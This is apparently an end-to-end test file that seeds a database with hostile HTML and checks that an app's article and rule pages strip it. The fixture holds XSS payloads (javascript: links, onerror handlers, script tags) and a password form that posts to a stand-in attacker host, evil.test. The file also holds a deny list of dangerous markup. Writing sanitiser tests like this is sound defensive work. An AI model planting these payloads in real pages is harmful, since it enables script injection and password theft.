/*
 * Puts one block of mixed HTML straight into the service's SQLite file, once as an article and
 * once as a rule, then opens each in the client and expects the same reduced markup on both
 * screens. The insert passes through no API, so the filtering has to happen between the database
 * and the page. checkProfile holds the shared expectations, and both tests finish by reading
 * window.__hit, which stays undefined unless a planted script ran.
 */
import { describe, expect, it } from 'vitest'
import Database from 'better-sqlite3'
import { join } from 'node:path'
import { dataDir, expectTop, frame, gotoApp, openPhone, shot } from './helpers'

const ARTICLE = 'pages/User/Feedback/problemDetails/index'
const RULE = 'pages/SetUp/AboutUs/Rule/index'

// Server HTML as a careless (or hostile) editor might save it: what formats stays, what acts goes.
const HOSTILE = [
  '<h3 style="color:#333;position:fixed;inset:0;z-index:99999;background:url(https://evil.test/t.png)">标题保留</h3>',
  '<p><strong>加粗</strong><em>斜体</em><u>下划线</u></p>',
  '<ul><li>列表一</li><li>列表二</li></ul>',
  '<table><tbody><tr><td colspan="2">表格</td></tr></tbody></table>',
  '<p><a href="https://example.com/help" target="_self">外部链接</a> <a href="javascript:window.__hit=1">脚本链接</a> <a href="data:text/html,x">数据链接</a></p>',
  '<p><img src="/static-seed/article-account.svg" alt="图片"><img src="javascript:alert(1)" alt="坏图"><img src="x" onerror="window.__hit=2" alt="事件图"></p>',
  '<form action="https://evil.test/steal" method="post"><input name="password" placeholder="请输入密码"><button>提交表单</button></form>',
  '<style>body{display:none}</style>',
  '<iframe src="https://evil.test"></iframe><object data="x"></object><svg><script>window.__hit=3</script></svg>',
  '<p class="van-overlay" id="app" data-x="1">类名与编号去掉</p>',
  '<script>window.__hit=4</script>',
].join('')

/**
 * Opens its own connection to the running service's database. The args bind to the ? marks in
 * order, and the handle is closed even when the statement throws. Call it before opening the page
 * that loads the row.
 */
function store(sql: string, ...args: unknown[]) {
  const db = new Database(join(dataDir(), 'lanhe.sqlite'))
  try {
    db.prepare(sql).run(...args)
  } finally {
    db.close()
  }
}

async function checkProfile(content: import('playwright-core').Locator) {
  // Polls until the heading is rendered, because the markup below is read only once.
  await expect.poll(() => content.locator('h3').innerText()).toBe('标题保留')
  const html = await content.innerHTML()
  // Plain substring checks on the serialized markup, so the client may not add a class or id of
  // its own inside the content either.
  for (const gone of [
    '<form',
    '<input',
    '<button',
    '<style',
    '<iframe',
    '<object',
    '<svg',
    '<script',
    'javascript:',
    'data:text',
    'onerror',
    'position',
    'z-index',
    'url(',
    'class=',
    'id=',
    'data-x',
  ]) {
    expect(html, gone).not.toContain(gone)
  }
  expect(await content.locator('h3').getAttribute('style')).toBe('color:#333')
  // strong, em and u, two li and one td that kept its colspan: 3 + 2 + 1 = 6.
  expect(await content.locator('strong, em, u, li, td[colspan="2"]').count()).toBe(6)
  const link = content.getByText('外部链接')
  expect(await link.getAttribute('href')).toBe('https://example.com/help')
  expect(await link.getAttribute('target')).toBe('_blank')
  expect(await link.getAttribute('rel')).toBe('noopener noreferrer')
  expect(await content.getByText('脚本链接').getAttribute('href')).toBeNull()
  expect(await content.getByText('数据链接').getAttribute('href')).toBeNull()
  // Three pictures go in: the one with the javascript: source is dropped whole, the one with
  // onerror stays without its handler.
  expect(await content.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('alt')))).toEqual(['图片', '事件图'])
  // the texts inside removed controls stay readable, nothing can be typed or sent
  expect(await content.locator('input, textarea, select, button, form').count()).toBe(0)
}

describe('server HTML in the client', () => {
  it('one profile for an article: formatting, lists, tables, safe links and pictures only', async () => {
    const uuid = 'e2eprofile' + Date.now()
    store(
      `INSERT INTO articles (uuid, title, author, thum, content, sort, status, create_time) VALUES (?, '格式测试', '', '', ?, -100, 1, '2024-04-01 08:00:00')`,
      uuid,
      HOSTILE,
    )
    const { page } = await openPhone()
    await gotoApp(page, `/${ARTICLE}?uuid=${uuid}`)
    await expectTop(page, ARTICLE)
    await checkProfile(frame(page, ARTICLE).locator('.article__content'))
    // An image's error handler fires only after its load has failed, so __hit is read after a
    // pause.
    await page.waitForTimeout(300)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    await shot(page, 'server-html-article')
  })

  it('the same profile for a rule', async () => {
    const kind = 'E2E_PROFILE_' + Date.now()
    store(`INSERT INTO rules (type_value, title, content, updated_at) VALUES (?, '格式测试', ?, '2024-04-01 08:00:00')`, kind, HOSTILE)
    const { page } = await openPhone()
    await gotoApp(page, `/${RULE}?type_value=${kind}`)
    await expectTop(page, RULE)
    await checkProfile(frame(page, RULE).locator('.rule__content'))
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
  })
})
